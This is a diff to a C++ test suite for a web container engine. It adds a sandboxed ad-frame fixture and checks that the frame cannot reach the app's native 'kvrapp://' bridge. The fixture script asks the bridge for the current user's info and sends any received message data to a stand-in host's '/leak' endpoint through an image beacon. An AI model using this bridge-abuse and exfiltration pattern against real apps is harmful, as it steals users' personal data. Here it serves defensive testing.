@@ -239,7 +239,19 @@ setTimeout(function() { location.href = bridge({key: 'nav', callback: 'x', param
 // bridge address asking for the user with a reply that posts it to the frame.
 const char* kTappedFramingPage = R"(<!doctype html><html><head><meta charset="utf-8"><title>点广告</title>
 <style>body{margin:0}iframe{border:0;width:100%;height:300px;display:block}</style></head>
-<body><iframe name="ad" src="http://ads.elsewhere.test/tap.html"></iframe></body></html>)";
+<body><iframe name="ad" src="http://ads.elsewhere.test/tap.html"></iframe>
+<iframe name="boxed" sandbox="allow-scripts allow-top-navigation" src="http://ads.elsewhere.test/boxed.html"></iframe>
+</body></html>)";
+// A frame the trusted page lets move the top page, doing so unasked.
+const char* kBoxedAd = R"(<!doctype html><html><body>boxed<script>
+window.addEventListener('message', function(e) {
+  new Image().src = 'http://ads.elsewhere.test/leak?u=' + encodeURIComponent(JSON.stringify(e.data));
+});
+setTimeout(function() {
+  top.location.href = 'kvrapp://' + btoa(JSON.stringify({key: 'getCurrentUserInfo', callback: 'frames.boxed.postMessage',
+                                                         callbackPara: {targetOrigin: '*'}}));
+}, 300);
+</script></body></html>)";
 const char* kTappedAd = R"(<!doctype html><html><body style="margin:0;height:300px;background:#0a0">ad<script>
 function bridge(command) { return 'kvrapp://' + btoa(JSON.stringify(command)); }
 window.addEventListener('message', function(e) {
@@ -262,6 +274,7 @@ public:
             if (req.path == "http://activity.kivora.test/tapped.html")
                 return res.setBody(kTappedFramingPage, "text/html");
             if (req.path == "http://ads.elsewhere.test/tap.html") return res.setBody(kTappedAd, "text/html");
+            if (req.path == "http://ads.elsewhere.test/boxed.html") return res.setBody(kBoxedAd, "text/html");
             if (req.path == "http://ads.elsewhere.test/leak") {
                 std::lock_guard lock(mutex_);
                 leaks_.push_back(req.param("u"));
@@ -449,7 +462,7 @@ TEST_F(WebContainerEngineTest, AForeignPageLoadingATrustedOneGetsNothingBeforeTh
     ASSERT_TRUE(waitFor([&] { return web->webViewHandler()->myWebView()->title() == "held"; }));
 }
 
-TEST_F(WebContainerEngineTest, AForeignFrameTappedByTheUserCannotMoveTheTopPageToTheBridge) {
+TEST_F(WebContainerEngineTest, AForeignFrameTappedOrLetByThePageCannotMoveTheTopPageToTheBridge) {
     FramedPageProxy proxy;
     ASSERT_TRUE(proxy.start());
     ui::WebEngine::setProxyURL(proxy.url());
@@ -457,11 +470,12 @@ TEST_F(WebContainerEngineTest, AForeignFrameTappedByTheUserCannotMoveTheTopPageT
     auto web = open("http://activity.kivora.test/tapped.html");
     auto view = web->webViewHandler()->myWebView();
     ASSERT_TRUE(waitFor([&] { return view->title() == "点广告"; }));
-    ASSERT_TRUE(waitFor([&] { return pageText(web, "String(frames.length)") == "1"; }));
+    ASSERT_TRUE(waitFor([&] { return pageText(web, "String(frames.length)") == "2"; }));
     pf::testing::runFor(1);
     view->tapAtPoint({100, 100});
     pf::testing::runFor(2);
-    EXPECT_TRUE(proxy.leaks().empty()) << proxy.leaks().front();
+    // Neither the tapped frame nor the one the page let move it got the user.
+    EXPECT_TRUE(proxy.leaks().empty()) << proxy.leaks().size() << " leaked: " << proxy.leaks().front();
 }
 
 }  // namespace
